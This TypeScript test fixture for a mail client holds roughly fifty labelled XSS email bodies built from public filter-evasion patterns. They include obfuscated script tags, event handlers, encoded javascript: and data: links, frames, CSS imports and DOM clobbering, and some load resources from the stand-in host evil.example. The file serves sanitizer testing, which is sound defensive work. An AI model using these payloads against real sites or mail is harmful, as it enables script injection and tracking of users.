/**
 * Mail bodies that try to act on the app showing them, written after the public filter-evasion
 * patterns: scripts in disguise, event attributes, script and data links, frames, forms,
 * refreshes, style sheets, CSS that escapes its box or loads pictures, and DOM clobbering.
 * Every script would set `kvnPwned` and call alert(); `HOSTILE_BODY`, the seeded mail "安全测试", is made of them.
 */

const RUN = 'kvnPwned=1;alert(1)'
/**
 * Goes straight after `data:image/svg+xml;base64,` in two cases, the picture and the svg `use`,
 * which also adds the fragment `#x`. Both sit in a quoted attribute, so the text must stay in one
 * piece without quotes.
 */
const SVG_SCRIPT = 'PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4='
/**
 * Used by the `data:text/html` link alone. The media type in front of the data tells the browser
 * how to read it, so this constant and the one above cannot be swapped without changing the
 * addresses too.
 */
const HTML_SCRIPT = 'PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='
/**
 * Writes each character as the reference that `form` returns and joins them with nothing between.
 * The letter "j" has code 106, so the three callers produce `&#106;`, `&#x6a;` and `&#0000106`. An
 * HTML parser decodes these inside attribute values, even without the semicolon, so the link
 * becomes a `javascript:` address only after parsing, and a search of the raw text does not find
 * it. `charCodeAt(0)` reads a single UTF-16 unit, which is enough for the ASCII text passed here
 * but would cut a character outside the basic plane.
 */
const entities = (text: string, form: (code: number) => string) => [...text].map((c) => form(c.charCodeAt(0))).join('')

/**
 * Each name is only a label; `HOSTILE_BODY` takes the HTML in this order, so a new case joins the
 * seeded mail by itself. Order matters once they are joined: the "unclosed script" case reads on
 * to the next `</script>`, in "double opening bracket", and swallows the case between them. Each
 * case shows its own effect only when parsed alone. Those with `javascript:alert(1)` do not set
 * `kvnPwned`, so checking that flag is not enough to notice them. The srcdoc case writes `parent.`
 * so that the flag lands on the outer window.
 */
export const HOSTILE_CASES: ReadonlyArray<readonly [name: string, html: string]> = [
  ['mixed-case script', `<ScRiPt>${RUN}</sCrIpT>`],
  ['split script tag', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['comment inside a tag name', `<scr<!-- x -->ipt>${RUN}</script>`],
  ['NUL inside a tag name', `<scr\u0000ipt>${RUN}</scr\u0000ipt>`],
  ['unclosed script', `<p>前</p><script src="https://evil.example/x.js"`],
  ['unclosed script with content', `<p>前</p><script>${RUN}`],
  ['double opening bracket', `<<script>${RUN};//<</script>`],
  ['img onerror, unquoted', `<img src=x onerror=${RUN}>`],
  ['img onerror, quoted', `<img src="x" onerror="${RUN}">`],
  ['body onload', `<body onload="${RUN}"><p>正文</p></body>`],
  ['svg with a slash separator', `<svg/onload=${RUN}>`],
  ['odd characters before "="', `<body onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${RUN}>`],
  ['javascript: as decimal entities', `<a href="${entities('javascript:alert(1)', (c) => `&#${c};`)}">点我</a>`],
  ['javascript: as hex entities', `<a href="${entities('javascript:alert(1)', (c) => `&#x${c.toString(16)};`)}">点我</a>`],
  ['javascript: as entities without semicolons', `<a href="${entities('javascript:alert(1)', (c) => `&#0000${c}`)}">点我</a>`],
  ['javascript: broken by a tab', '<a href="jav\tascript:alert(1)">点我</a>'],
  ['javascript: broken by an encoded newline', '<a href="jav&#x0A;ascript:alert(1)">点我</a>'],
  ['javascript: after blanks and a control character', '<a href=" \u0001 javascript:alert(1)">点我</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['data:text/html link', `<a href="data:text/html;base64,${HTML_SCRIPT}">点我</a>`],
  ['data:image/svg+xml picture', `<img src="data:image/svg+xml;base64,${SVG_SCRIPT}">`],
  ['script inside svg', `<svg><script>${RUN}</script></svg>`],
  ['svg use of a data address', `<svg><use href="data:image/svg+xml;base64,${SVG_SCRIPT}#x"></use></svg>`],
  ['svg link with xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">点我</text></a></svg>'],
  ['math with mglyph and style (mutation)', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`],
  ['noscript with a closing tag in a title', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`],
  ['iframe of a script address', '<iframe src="javascript:alert(1)"></iframe>'],
  ['frameset', `<frameset onload="${RUN}"><frame src="javascript:alert(1)"></frameset>`],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="javascript:alert(1)">'],
  ['form action', '<form action="javascript:alert(1)"><input type="submit" value="提交"></form>'],
  ['button formaction', '<form><button formaction="javascript:alert(1)">提交</button></form>'],
  ['input autofocus onfocus', `<input autofocus onfocus="${RUN}">`],
  ['details open ontoggle', `<details open ontoggle="${RUN}"><summary>摘要</summary></details>`],
  ['video source onerror', `<video><source onerror="${RUN}"></video>`],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base href', '<base href="https://evil.example/"><a href="/x">相对链接</a>'],
  ['style sheet with @import', '<style>@import url("https://evil.example/x.css"); body { display: none }</style>'],
  ['style expression()', `<div style="width: expression(${RUN})">宽度</div>`],
  ['style url(javascript:)', '<div style="background: url(javascript:alert(1))">背景</div>'],
  ['style behavior', '<div style="behavior: url(https://evil.example/x.htc)">行为</div>'],
  ['style -moz-binding', '<div style="-moz-binding: url(https://evil.example/x.xml#xss)">绑定</div>'],
  ['style url() written with an escape', '<div style="background: u\\72l(https://evil.example/a.png)">转义</div>'],
  ['style image-set()', '<div style="background-image: image-set(\'https://evil.example/i.png\' 1x)">图片集</div>'],
  ['fixed cover over the screen', '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255,0,0,.5)">遮罩</div>'],
  ['table background', '<table background="javascript:alert(1)"><tr><td>表格</td></tr></table>'],
  ['link ping', '<a href="https://evil.example/" ping="https://evil.example/ping">追踪</a>'],
  ['popover with popovertarget', `<button popovertarget="kvn-pop">打开</button><div popover id="kvn-pop" onbeforetoggle="${RUN}">弹层</div>`],
  ['clobbering by id', '<img id="kvnApp" src="https://evil.example/a.png"><a id="kvnApp" href="https://evil.example/">x</a>'],
  ['clobbering by name', '<form name="getElementById"><input name="token"></form><img name="cookie" src="x">'],
  ['borrowed app class', '<div class="kvn-wrap__main van-overlay">借用样式</div>'],
]

/** The security test: every hostile case, then one link that may be opened. */
export const HOSTILE_BODY = [
  '<p>以下为安全测试内容，请勿点击可疑链接。</p>',
  ...HOSTILE_CASES.map(([, html]) => `<div>${html}</div>`),
  '<p><a href="https://www.example.com/security">查看安全说明</a></p>',
].join('\n')
